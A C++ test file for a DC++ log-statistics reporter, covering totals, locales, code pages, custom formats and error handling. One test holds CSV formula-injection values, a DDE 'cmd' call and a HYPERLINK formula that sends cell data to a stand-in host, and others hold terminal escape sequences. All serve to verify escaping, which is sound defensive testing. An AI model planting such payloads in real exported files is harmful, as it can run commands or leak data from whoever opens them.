#include "report/report.h"

#include "log_import/import_run.h"
#include "model/clsFileList.h"

#include "support/report_run.h"
#include "support/small_file_system.h"
#include "support/temp_folder.h"
#include "support/unprivileged.h"

#include <gtest/gtest.h>

#include <QLocale>

#include <cerrno>
#include <cstdlib>
#include <fstream>
#include <sstream>
#include <streambuf>

namespace brimwold {
namespace {

using testing::crlf_lines;
using testing::kEnglish;
using testing::kGerman;
using testing::TempFolder;

// Two transfers and one line that is none, so a run over this log counts two uploads and one line
// not understood. The speeds differ in unit: 512 B/s has to become 0.5 kB/s before it can be
// averaged with 48.77. Several tests rest on these numbers, so a change here changes their
// expected text too.
const std::string kUploads = crlf_lines({
    "2004-02-11 08:02: Video\\Holiday Clip.mpg uploaded to RiverStone, 10485760 (10485760), 48.77 kB/s, 0:03:30",
    "2004-02-11 09:41: MyList.bz2 uploaded to NightOwl, 98304 (98304), 512 B/s, 0:03:12",
    "this line is not a transfer",
});
// One file fetched in two parts. The statistics count the figure in brackets: 209715200 +
// 419430400 = 629145600 bytes, shown as 629.15 MB. Adding the figures before the brackets would
// count the whole file twice, 1258.29 MB. The second line also has a speed in MiB/s and a time of
// more than a day.
const std::string kDownloads = crlf_lines({
    "2004-02-11 09:40: C:\\DC++\\Big Archive.zip downloaded from NightOwl, 629145600 (209715200), 112.40 kB/s, 0:30:22",
    "2004-02-13 23:10: C:\\DC++\\Big Archive.zip downloaded from NightOwl, 629145600 (419430400), 1.25 MiB/s, 26:48:29",
});

using Result = testing::ReportResult;

// The arguments are those after the program's name, so an empty list is a call with nothing given.
Result report(const QLocale& locale, const std::vector<std::string>& args) { return testing::run_report_in(locale, args); }

TEST(report, AllUsersAndTotals)
{
    const TempFolder folder;
    folder.write("Uploads.log", kUploads);
    folder.write("Downloads.log", kDownloads);
    const Result english = report(kEnglish, {folder.path().string()});
    EXPECT_EQ(english.code, 0);
    // The averages are plain means of the logged speeds, not bytes over time: (48.77 + 0.5) / 2 =
    // 24.635, shown as 24.64, and (112.40 + 1280) / 2 = 696.20. The upload total is rounded from
    // the summed bytes, 10584064, to 10.58, although the rounded rows 10.49 and 0.10 would add up
    // to 10.59. The times are sums as well: 0:30:22 + 26:48:29 = 27:18:51, shown as 1d 3:18:51.
    // MyList.bz2 counts both among the files and in the MyList row.
    EXPECT_EQ(english.out,
              "Users\tUploaded Mb\tDownloaded Mb\n"
              "RiverStone\t10.49\t0.00\n"
              "NightOwl\t0.10\t629.15\n"
              "\n"
              "\tUploaded\tDownloaded\n"
              "Total\t10.58\t629.15\n"
              "Files\t2\t2\n"
              "Ratio\t\t0.02\n"
              "MyList\t1\t0\n"
              "Average kB/s\t24.64\t696.20\n"
              "Time Elapsed\t00:06:42\t1d 3:18:51\n"
              "No. Users\t\t2\n");
    EXPECT_EQ(english.err, "4 transfers read from Uploads.log and Downloads.log; 1 line not understood\n");

    const Result german = report(kGerman, {folder.path().string()});
    EXPECT_EQ(german.code, 0);
    // The same folder in another locale: the decimal sign changes, while the tabs between the
    // cells and the English labels stay.
    EXPECT_NE(german.out.find("NightOwl\t0,10\t629,15\n"), std::string::npos) << german.out;
    EXPECT_NE(german.out.find("Average kB/s\t24,64\t696,20\n"), std::string::npos) << german.out;
}

// A long user list is formatted in two halves at once: every row in its
// place, in the locale of the run.
TEST(report, LongUserListsKeepTheirOrder)
{
    constexpr int kUsers = 25000;
    std::string log;
    std::string expected = "Users\tUploaded Mb\tDownloaded Mb\n";
    // The nicknames count down from u25000 to u1 while the log runs forward, so rows put in order
    // of name would not match; the report has to keep the order in which users first appear.
    for (int i = 0; i < kUsers; ++i) {
        std::string nick("u");
        nick += std::to_string(kUsers - i);
        // The extra 5000 bytes put each amount half way between two hundredths: the first user's
        // 1005000 bytes are 1.005 MB. Which way that goes depends on the binary value, so the
        // expected text comes from the same division and QLocale's own rounding. The LL matters:
        // 1000000 * 25000 does not fit in a 32-bit int.
        const std::string bytes = std::to_string(1000000LL * (i + 1) + 5000);
        log += "2004-02-11 08:02: a.mp3 uploaded to " + nick + ", " + bytes + " (" + bytes + "), 1.00 kB/s, 0:00:01\r\n";
        expected += nick + "\t" + kGerman.toString((1000000.0 * (i + 1) + 5000) / 1e6, 'f', 2).toStdString() + "\t0,00\n";
    }
    const TempFolder folder;
    folder.write("Uploads.log", log);
    folder.write("Downloads.log", "");
    const Result german = report(kGerman, {folder.path().string()});
    EXPECT_EQ(german.code, 0);
    EXPECT_EQ(german.out.substr(0, expected.size()), expected);
    // Directly after the last user come the blank line and the heading of the totals, which begins
    // with a tab. An extra row or a missing line break between the two halves would show here.
    EXPECT_EQ(german.out.substr(expected.size(), 2), "\n\t");
}

TEST(report, OneUsersStatisticsAndFiles)
{
    const TempFolder folder;
    folder.write("Uploads.log", kUploads);
    folder.write("Downloads.log", kDownloads);
    const Result r = report(kGerman, {folder.path().string(), "--user", "NightOwl"});
    EXPECT_EQ(r.code, 0);
    // The two line breaks tell the user's own section from the NightOwl row of the user table,
    // which follows just one. The section runs to the end of the output, so the comparison below
    // also shows that nothing comes after it. If the section is missing, substr throws and the
    // test fails.
    const std::string tail = r.out.substr(r.out.find("\n\nNightOwl\t"));
    // In the file tables the size is in thousands of bytes with three decimals: 98304 bytes are
    // 98,304 and 209715200 bytes are 209.715,200, where the German point groups the thousands.
    // Speeds there drop trailing zeros, so 1.25 MiB/s is 1280, while the average above keeps two
    // decimals. Of a logged path just the file name is shown.
    EXPECT_EQ(tail,
              "\n\nNightOwl\tUploaded\tDownloaded\n"
              "Total MB\t0,10\t629,15\n"
              "Files\t1\t2\n"
              "MyList\t1\t0\n"
              "Average kB/s\t0,50\t696,20\n"
              "Time Elapsed\t00:03:12\t1d 3:18:51\n"
              "\n"
              "Uploads\n"
              "Filename\tSize\tTime Taken\tSpeed kB/s\tDate\tTime\n"
              "MyList.bz2\t98,304\t00:03:12\t0,5\t2004-02-11\t09:41\n"
              "\n"
              "Downloads\n"
              "Filename\tSize\tTime Taken\tSpeed kB/s\tDate\tTime\n"
              "Big Archive.zip\t209.715,200\t00:30:22\t112,4\t2004-02-11\t09:40\n"
              "Big Archive.zip\t419.430,400\t1d 2:48:29\t1280\t2004-02-13\t23:10\n");
}

TEST(report, ExitCodesAndMessages)
{
    const TempFolder empty;
    const TempFolder uploads_only;
    uploads_only.write("uploads.log", kUploads);
    struct Case {
        std::vector<std::string> args;
        int code;
        std::string err_contains;
        bool prints_statistics;
    };
    const std::vector<Case> cases = {
        {{empty.path().string()}, 2, "brimwold-report: Impetuous Fool! You have selected a directory containing no logs!\n", false},
        {{uploads_only.path().string()}, 0, "brimwold-report: Downloads.log not found", true},
        {{uploads_only.path().string(), "--user", "nightowl"}, 2, "brimwold-report: no user named nightowl\n", false},
        {{(empty.path() / "nowhere").string()}, 2, "nowhere is not a folder\n", false},
        {{(uploads_only.path() / "uploads.log").string()}, 2, "uploads.log is not a folder\n", false},
    };
    for (const Case& c : cases) {
        const Result r = report(kEnglish, c.args);
        EXPECT_EQ(r.code, c.code) << r.err;
        EXPECT_NE(r.err.find(c.err_contains), std::string::npos) << r.err;
        EXPECT_EQ(r.out.starts_with("Users\t"), c.prints_statistics) << r.out;
    }
}

// A stream that fails every write as a full disk does.
class FullDisk final : public std::streambuf {
protected:
    // A stream buffer can return only that a write failed, not why, so errno carries the reason
    // that WriteErrorsAreReported expects in the message. Single characters arrive here, as the
    // class sets up no buffer of its own.
    int_type overflow(int_type) override
    {
        errno = ENOSPC;
        return traits_type::eof();
    }
    // Taking fewer characters than were offered makes the ostream set its badbit; zero means that
    // nothing was written.
    std::streamsize xsputn(const char*, std::streamsize) override
    {
        errno = ENOSPC;
        return 0;
    }
};

// --skipped says, on standard error, which lines were not understood and why.
TEST(report, SkippedLinesWithTheirReasons)
{
    const TempFolder folder;
    // The added fourth line is long enough for a transfer but says "sent to" instead of "uploaded
    // to", so it fails for another reason than the third. Its escape character has to come out as
    // the text \x1B in the list.
    folder.write("Uploads.log", kUploads + "2004-02-11 09:41: a\x1B.bz2 sent to NightOwl, 98304 (98304), 512 B/s, 0:03:12\r\n");
    folder.write("Downloads.log", kDownloads);
    const Result r = report(kEnglish, {folder.path().string(), "--skipped"});
    EXPECT_EQ(r.code, 0);
    EXPECT_EQ(r.err, "4 transfers read from Uploads.log and Downloads.log; 2 lines not understood\n"
                     "Uploads.log:3: too short for a transfer: this line is not a transfer\n"
                     "Uploads.log:4: no marker of this log's direction: "
                     "2004-02-11 09:41: a\\x1B.bz2 sent to NightOwl, 98304 (98304), 512 B/s, 0:03:12\n");
    // Giving the option twice is no error.
    EXPECT_EQ(report(kEnglish, {folder.path().string(), "--skipped", "--skipped"}).code, 0);

    std::string many;
    for (int i = 0; i < 1002; ++i) many += "not a transfer\r\n";
    folder.write("Downloads.log", many);
    const Result lots = report(kEnglish, {folder.path().string(), "--skipped"});
    EXPECT_NE(lots.err.find("Downloads.log:1000: too short for a transfer: not a transfer\n"
                            "Downloads.log: 2 more lines not understood\n"),
              std::string::npos) << lots.err.substr(0, 300);
}

// Logs joined with copy /b or cat: each part's byte-order mark at the start
// of a line is passed over, and one elsewhere shows in --skipped as what it
// is, as do the other characters that show as nothing.
TEST(report, JoinedLogsAndInvisibleCharacters)
{
    const TempFolder folder;
    const std::string bom = "\xEF\xBB\xBF";
    const std::string part1 = bom + "2004-02-11 08:02: a.avi uploaded to Ann, 1000000 (1000000), 1.00 kB/s, 0:00:01\r\n";
    const std::string part2 = bom + "2004-02-12 08:02: b.avi uploaded to Ann, 1000000 (1000000), 1.00 kB/s, 0:00:01\r\n";
    // The third line has the mark after its date instead of at its start, and the fourth has a
    // zero-width space where "uploaded to" needs an ordinary one. Both look right on a screen, and
    // both must be refused.
    folder.write("Uploads.log", part1 + part2 + "2004-02-13 08:02:" + bom
                                    + " c.avi uploaded to Ann, 1000000 (1000000), 1.00 kB/s, 0:00:01\r\n"
                                      "2004-02-13 08:02: d.avi uploaded\xE2\x80\x8Bto Bo, 1 (1), 1.00 kB/s, 0:00:01\r\n");
    folder.write("Downloads.log", kDownloads);
    const Result r = report(kEnglish, {folder.path().string(), "--skipped", "--user", "Ann"});
    EXPECT_EQ(r.code, 0) << r.err;
    // The 2.00 comes from the first two lines, 1000000 bytes each. If the mark in front of the
    // second part were not passed over, Ann would have 1.00; if the third line were taken, 3.00.
    EXPECT_NE(r.out.find("\nAnn\t2.00\t0.00\n"), std::string::npos) << r.out;
    EXPECT_NE(r.err.find("Uploads.log:3: no date and time at the start: 2004-02-13 08:02:\\uFEFF c.avi"), std::string::npos)
        << r.err;
    EXPECT_NE(r.err.find("Uploads.log:4: no marker of this log's direction: 2004-02-13 08:02: d.avi uploaded\\u200Bto Bo"),
              std::string::npos)
        << r.err;
}

// A log of the Cyrillic code page is read in it, and the summary says so;
// --codepage overrides the choice.
TEST(report, CodePageFoundOrGiven)
{
    const TempFolder folder;
    // "Медведь" in Windows-1251.
    folder.write("Uploads.log", "2004-02-11 08:02: C:\\Kino.avi uploaded to \xCC\xE5\xE4\xE2\xE5\xE4\xFC, 1000000 (1000000), 1.00 kB/s, 0:00:01\r\n");
    // This log is plain ASCII, which reads the same in the code pages tried here, so the choice
    // rests on the nickname in the upload log.
    folder.write("Downloads.log", kDownloads);
    const Result found = report(kEnglish, {folder.path().string()});
    EXPECT_EQ(found.code, 0);
    EXPECT_NE(found.out.find("\nМедведь\t1.00\t"), std::string::npos) << found.out;
    EXPECT_NE(found.err.find("; lines that are not UTF-8 read in code page 1251, as the letters of the names show"),
              std::string::npos)
        << found.err;
    // The files are unchanged; only the option differs. The same seven bytes now read as Western
    // letters, which shows that the given page wins over the one the letters suggest.
    const Result given = report(kEnglish, {folder.path().string(), "--codepage", "1252"});
    EXPECT_EQ(given.code, 0);
    EXPECT_NE(given.out.find("\nÌåäâåäü\t1.00\t"), std::string::npos) << given.out;
    EXPECT_NE(given.err.find("; lines that are not UTF-8 read in code page 1252, as chosen"), std::string::npos)
        << given.err;
}

// A Turkish client's log of 2004, in Windows-1254: its own words show the
// code page, and --user finds the user by the name as it is written.
TEST(report, ATurkishLogIsReadInItsCodePage)
{
    const TempFolder folder;
    // "Şükrü" and "yüklendi:" in Windows-1254.
    folder.write("Uploads.log", "2004-05-01 10:00: a.mp3 y\xFCklendi: \xDE\xFCkr\xFC, 1000000 (1000000), 1.00 kB/s, 0:00:01\r\n");
    // The name is given in UTF-8 while the log holds it in single bytes, so it can match only
    // after the log is decoded. In code page 1252 the byte 0xDE would be Þ instead of Ş, and the
    // user would not be found.
    const Result r = report(kEnglish, {folder.path().string(), "--user", "Şükrü"});
    EXPECT_EQ(r.code, 0) << r.err;
    EXPECT_NE(r.out.find("\nŞükrü\t1.00\t0.00\n"), std::string::npos) << r.out;
    EXPECT_NE(r.err.find("lines that are not UTF-8 read in code page 1254, as the translation's words show"),
              std::string::npos)
        << r.err;

    // Letters all the Western code pages share decide nothing: a guess, said so.
    folder.write("Uploads.log", "2004-05-01 10:00: a.mp3 uploaded to J\xF6rg, 1000000 (1000000), 1.00 kB/s, 0:00:01\r\n");
    // The byte 0xF6 is ö in 1252 and in 1254 alike, and this line has the English wording, so
    // neither letters nor words settle the page. The summary has to call it a guess and name the
    // ways to change it.
    const Result guessed = report(kEnglish, {folder.path().string()});
    EXPECT_NE(guessed.err.find("; code page 1252 guessed; choose another with --codepage or in the folder chooser"),
              std::string::npos)
        << guessed.err;
}

// A format set in the client's settings reads its lines; one that lacks a
// field the statistics need is named, and the built-in layouts read on.
TEST(report, LinesInTheClientsOwnFormat)
{
    const TempFolder folder;
    // The upload format puts the user before the file, writes the date day first and carries the
    // fields the statistics need. The download format has neither a size nor a time, so it cannot
    // be used.
    folder.write("DCPlusPlus.xml",
                 "<?xml version=\"1.0\" encoding=\"utf-8\"?><DCPlusPlus><Settings>"
                 "<LogFormatPostUpload type=\"string\">[%d.%m.%Y %H:%M] %[userNI] hat %[source] geholt: %[fileSI] Bytes, "
                 "%[speed], %[time]</LogFormatPostUpload>"
                 "<LogFormatPostDownload type=\"string\">%[target] from %[userNI]</LogFormatPostDownload>"
                 "</Settings></DCPlusPlus>");
    // One log with both layouts: the first line fits the custom format, the second the built-in
    // one. Both have to be read, as happens when the setting is changed while a log is in use.
    folder.write("Uploads.log", crlf_lines({"[11.02.2004 08:02] RiverStone hat Video\\Clip.mpg geholt: 10485760 Bytes, 48,77 KiB/s, 0:03:30",
                                            "2004-02-11 09:41: MyList.bz2 uploaded to NightOwl, 98304 (98304), 512 B/s, 0:03:12"}));
    folder.write("Downloads.log", kDownloads);
    const Result r = report(kEnglish, {folder.path().string(), "--user", "RiverStone"});
    EXPECT_EQ(r.code, 0) << r.err;
    EXPECT_NE(r.out.find("RiverStone\t10.49\t0.00\nNightOwl\t0.10\t629.15\n"), std::string::npos) << r.out;
    // The date 11.02.2004 and the speed 48,77 of the log come out in the report's own form, so the
    // custom format governs only the reading.
    EXPECT_NE(r.out.find("Clip.mpg\t10,485.760\t00:03:30\t48.77\t2004-02-11\t08:02\n"), std::string::npos) << r.out;
    EXPECT_EQ(r.err, "4 transfers read from Uploads.log and Downloads.log; 0 lines not understood; lines read in the "
                     "custom upload format of "
                         + brimwold::path_text(folder.path() / "DCPlusPlus.xml")
                         + "; the custom download format has no %[fileSI], %[time]; its lines are read with the built-in "
                           "layouts\n");

#ifndef _WIN32
    // Another user could have written it: its format is not used, and the
    // report says so.
    std::filesystem::permissions(folder.path() / "DCPlusPlus.xml", std::filesystem::perms::group_write,
                                 std::filesystem::perm_options::add);
    const Result passed_over = report(kEnglish, {folder.path().string()});
    EXPECT_EQ(passed_over.code, 0) << passed_over.err;
    // Without the custom format the RiverStone line is no longer understood, which leaves one
    // upload and two downloads. The note about the incomplete download format is gone too, since
    // neither format of the file is used.
    EXPECT_EQ(passed_over.err, "3 transfers read from Uploads.log and Downloads.log; 1 line not understood; "
                                   + brimwold::path_text(folder.path() / "DCPlusPlus.xml")
                                   + " passed over: other users can change it\n");
#endif
}

TEST(report, WriteErrorsAreReported)
{
    const TempFolder folder;
    folder.write("Uploads.log", kUploads);
    folder.write("Downloads.log", kDownloads);
    FullDisk disk;
    std::ostream out(&disk);
    std::ostringstream err;
    // run_report is called directly because the failing stream has to take the place of standard
    // output. The whole error text is compared, so the summary of transfers read must not appear
    // beside the failure.
    EXPECT_EQ(run_report({folder.path().string()}, out, err), 1);
    EXPECT_EQ(err.str(), "brimwold-report: cannot write the report: "
                             + std::make_error_code(std::errc::no_space_on_device).message() + "\n");
}

// Counts what reaches the stream and the largest piece handed over at once.
class WriteSizes final : public std::streambuf {
public:
    std::streamsize largest = 0;
    std::streamsize total = 0;

protected:
    int_type overflow(int_type c) override
    {
        // overflow may be called with eof, which brings no character and must not be counted.
        // not_eof then returns a value other than eof, so that the stream takes the call as a
        // success.
        if (!traits_type::eq_int_type(c, traits_type::eof())) note(1);
        return traits_type::not_eof(c);
    }
    std::streamsize xsputn(const char*, std::streamsize count) override
    {
        // Returning the full count tells the stream that everything was taken. The class keeps no
        // buffer, so each piece is measured as it was handed over.
        note(count);
        return count;
    }

private:
    void note(std::streamsize count)
    {
        largest = std::max(largest, count);
        total += count;
    }
};

// A user's thousands of transfers, as JSON or tables, reach the output as
// they are made, in pieces of at most a few tens of kilobytes: nothing of
// the size of the report is held first.
TEST(report, AUsersTransfersAreWrittenAsTheyAreMade)
{
    const TempFolder folder;
    std::string lines;
    for (int i = 0; i < 20000; ++i) {
        lines += "2004-02-11 08:02: Video\\clip" + std::to_string(i)
               + ".mpg uploaded to Ann, 10485760 (10485760), 48.77 kB/s, 0:03:30\r\n";
    }
    folder.write("Uploads.log", lines);
    for (const char* format : {"json", "tsv"}) {
        WriteSizes sizes;
        std::ostream out(&sizes);
        std::ostringstream err;
        ASSERT_EQ(run_report({folder.path().string(), "--user", "Ann", "--format", format}, out, err), 0) << err.str();
        EXPECT_GT(sizes.total, 1'000'000) << format;
        // The two limits work together: more than 1000000 bytes in all, but at most 131072 in one
        // piece. A report built whole and written once would pass the first and fail this one.
        EXPECT_LE(sizes.largest, 128 * 1024) << format;
    }
}

// --output writes the report into the file, whole or not at all: on a full
// disk the old file stays as it was and the report exits 1 saying why.
TEST(report, OutputFileIsWrittenWholeOrLeftAsItWas)
{
    const TempFolder folder;
    folder.write("Uploads.log", kUploads);
    folder.write("Downloads.log", kDownloads);
    const std::string file = (folder.path() / "report.csv").string();
    const Result written = report(kEnglish, {folder.path().string(), "--format", "csv", "--output", file});
    EXPECT_EQ(written.code, 0) << written.err;
    EXPECT_TRUE(written.out.empty());
    std::ifstream in(folder.path() / "report.csv", std::ios::binary); // the path: a name may not be in the ANSI code page
    const std::string text((std::istreambuf_iterator<char>(in)), std::istreambuf_iterator<char>());
    EXPECT_EQ(text, report(kEnglish, {folder.path().string(), "--format", "csv"}).out);

    const testing::SmallFileSystem disk(16);
    if (!disk.mounted()) GTEST_SKIP() << "a small file system is mounted only when the tests run as root";
    std::string many;
    for (int i = 0; i < 2000; ++i) {
        many += "2004-02-11 08:02: Video\\clip" + std::to_string(i) + ".mpg uploaded to user" + std::to_string(i)
              + ", 10485760 (10485760), 48.77 kB/s, 0:03:30\r\n";
    }
    folder.write("Uploads.log", many);
    const std::string full = (disk.path() / "report.csv").string();
    std::ofstream(full) << "last week's report";
    const Result failed = report(kEnglish, {folder.path().string(), "--output", full});
    EXPECT_EQ(failed.code, 1);
    EXPECT_EQ(failed.err.substr(0, 200), "brimwold-report: could not write " + full + ": "
                              + std::make_error_code(std::errc::no_space_on_device).message() + "\n");
    std::ifstream old(full, std::ios::binary);
    EXPECT_EQ(std::string((std::istreambuf_iterator<char>(old)), std::istreambuf_iterator<char>()).substr(0, 200),
              "last week's report");
}

// A remote user's nickname or file name that a spreadsheet would run as a
// formula is written as text in CSV; numbers and TSV are left as they are.
TEST(report, CsvNamesNeverReadAsFormulas)
{
    const TempFolder folder;
    folder.write("Uploads.log",
                 crlf_lines({"2004-02-11 08:02: D:\\Share\\=cmd|' -C calc'!A0 uploaded to =HYPERLINK(\"http://x/?\"&A1,\"click\"), "
                             "1000000 (1000000), 1.00 kB/s, 0:00:01"}));
    const std::string nick = "=HYPERLINK(\"http://x/?\"&A1,\"click\")";
    const Result csv = report(kEnglish, {folder.path().string(), "--format", "csv", "--user", nick});
    EXPECT_EQ(csv.code, 0) << csv.err;
    // The apostrophe goes in front first, then the cell is quoted because it holds commas and
    // quotation marks, and the inner marks are doubled. The file name below has neither, so it
    // gets the apostrophe alone. Its size, 1000.000, has no thousands separator, which in CSV
    // would split the cell.
    EXPECT_NE(csv.out.find("\r\n\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"click\"\")\",1.00,0.00\r\n"), std::string::npos)
        << csv.out;
    EXPECT_NE(csv.out.find("\r\n'=cmd|' -C calc'!A0,1000.000,"), std::string::npos) << csv.out;
    const Result tsv = report(kEnglish, {folder.path().string()});
    EXPECT_NE(tsv.out.find("\n" + nick + "\t1.00\t0.00\n"), std::string::npos) << tsv.out;
}

// Names with controls are shown escaped, so rows stay rows and the terminal
// is not steered; --user takes the name as it is or as it was shown.
TEST(report, NamesWithControlsStayInTheirCells)
{
    const TempFolder folder;
    folder.write("Uploads.log",
                 crlf_lines({"2004-02-11 08:02: a\tb\x1B[2J.mpg uploaded to Tab\tMan, 1000000 (1000000), 1.00 kB/s, 0:00:01",
                             "2004-02-11 08:03: c.mpg uploaded to back\\slash\xE2\x80\xAE, 2000000 (2000000), 1.00 kB/s, 0:00:01"}));
    folder.write("Downloads.log", "");
    for (const char* given : {"Tab\tMan", "Tab\\tMan"}) {
        const Result r = report(kEnglish, {folder.path().string(), "--user", given});
        EXPECT_EQ(r.code, 0) << r.err;
        EXPECT_NE(r.out.find("Users\tUploaded Mb\tDownloaded Mb\nTab\\tMan\t1.00\t0.00\nback\\\\slash\\u202E\t2.00\t0.00\n"),
                  std::string::npos) << r.out;
        EXPECT_NE(r.out.find("\n\nTab\\tMan\tUploaded\tDownloaded\nTotal MB\t1.00\t0.00\n"), std::string::npos) << r.out;
        EXPECT_NE(r.out.find("\na\\tb\\x1B[2J.mpg\t1,000.000\t"), std::string::npos) << r.out;
        EXPECT_EQ(r.out.find('\x1B'), std::string::npos);
    }
    const Result unknown = report(kEnglish, {folder.path().string(), "--user", "no\x1B[2Jone"});
    EXPECT_EQ(unknown.code, 2);
    EXPECT_EQ(unknown.err, "brimwold-report: no user named no\\x1B[2Jone\n");
}

#ifndef _WIN32
// Any bytes make a folder name on Linux; the report takes them as they are.
TEST(report, FolderNamesThatAreNotText)
{
    const TempFolder parent;
    const std::string folder = parent.path().string() + "/logs \xFF\xFE";
    std::filesystem::create_directory(folder);
    std::ofstream(folder + "/Uploads.log", std::ios::binary) << kUploads;
    std::ofstream(folder + "/Downloads.log", std::ios::binary) << kDownloads;
    const Result r = report(kEnglish, {folder});
    EXPECT_EQ(r.code, 0) << r.err;
    EXPECT_TRUE(r.out.starts_with("Users\t")) << r.out;

    // The program itself, as a shell hands it the bytes.
    const std::string command = "'" BRIMWOLD_REPORT_PATH "' '" + folder + "' >/dev/null 2>&1";
    EXPECT_EQ(std::system(command.c_str()), 0);

    const Result missing = report(kEnglish, {folder + "/\x1B[2J"});
    EXPECT_EQ(missing.code, 2);
    EXPECT_NE(missing.err.find("\\xFF\\xFE/\\x1B[2J is not a folder"), std::string::npos) << missing.err;
}

// A folder the user may not enter is no "not a folder": the report says why.
TEST(report, FolderThatCannotBeEnteredExitsOne)
{
    const TempFolder parent;
    const std::filesystem::path locked = parent.path() / "locked";
    // The inner folder and its log have to exist before the outer one is closed, since afterwards
    // nothing could be created in it.
    std::filesystem::create_directories(locked / "logs");
    parent.write("locked/logs/Uploads.log", kUploads);
    std::filesystem::permissions(locked, std::filesystem::perms::none);
    // Root passes over permission bits, so the run happens without those rights. It hands back one
    // string, hence the exit code and the error text are joined with a space.
    const std::optional<std::string> result = testing::run_unprivileged([&] {
        const Result r = report(kEnglish, {(locked / "logs").string()});
        return std::to_string(r.code) + " " + r.err;
    });
    // Opened again before the checks, because a failing ASSERT leaves the test at once and the
    // folder would stay closed.
    std::filesystem::permissions(locked, std::filesystem::perms::owner_all);
    ASSERT_TRUE(result) << "the unprivileged child did not run";
    EXPECT_EQ(*result, "1 brimwold-report: cannot read " + (locked / "logs").string() + ": "
                           + std::make_error_code(std::errc::permission_denied).message() + "\n");
}

TEST(report, LogsThatCannotBeReachedExitOne)
{
    const TempFolder folder;
    std::filesystem::create_symlink(folder.path() / "gone.log", folder.path() / "Uploads.log");
    folder.write("Downloads.log", kDownloads);
    const Result r = report(kEnglish, {folder.path().string()});
    EXPECT_EQ(r.code, 1);
    EXPECT_TRUE(r.out.empty());
    EXPECT_NE(r.err.find("Uploads.log could not be read: " + std::make_error_code(std::errc::no_such_file_or_directory).message()),
              std::string::npos) << r.err;
}
#endif

TEST(report, OutOfMemoryExitsOne)
{
    const TempFolder folder;
    folder.write("Uploads.log", kUploads);
    folder.write("Downloads.log", kDownloads);
    // Both logs fail: the upload log's error is the one shown. With figures
    // only, and with every record kept (as the steps need).
    for (const std::vector<std::string>& options : {std::vector<std::string>{}, std::vector<std::string>{"--by", "year"}}) {
        std::vector<std::string> args{folder.path().string()};
        args.insert(args.end(), options.begin(), options.end());
        fail_log_reads_for_memory(Direction::upload, true);
        fail_log_reads_for_memory(Direction::download, true);
        const Result r = report(kEnglish, args);
        fail_log_reads_for_memory(Direction::upload, false);
        fail_log_reads_for_memory(Direction::download, false);
        EXPECT_EQ(r.code, 1) << options.size();
        EXPECT_TRUE(r.out.empty());
        EXPECT_NE(r.err.find("Uploads.log could not be read: not enough memory"), std::string::npos) << r.err;
    }
}

TEST(report, UnreadableLogExitsOne)
{
    const TempFolder folder;
    // The object has to live until the report has run. Where such a file cannot be made the test
    // is skipped, since a readable log would prove nothing.
    const testing::UnreadableFile unreadable(folder.path() / "Uploads.log");
    if (!unreadable.made()) GTEST_SKIP() << "no unreadable file here";
    const Result r = report(kEnglish, {folder.path().string()});
    EXPECT_EQ(r.code, 1);
    // A log that is there but cannot be read gives no partial report: standard output stays empty.
    // The reason that follows the message is not compared here.
    EXPECT_TRUE(r.out.empty());
    EXPECT_NE(r.err.find("Uploads.log could not be read"), std::string::npos) << r.err;
}

} // namespace
} // namespace brimwold
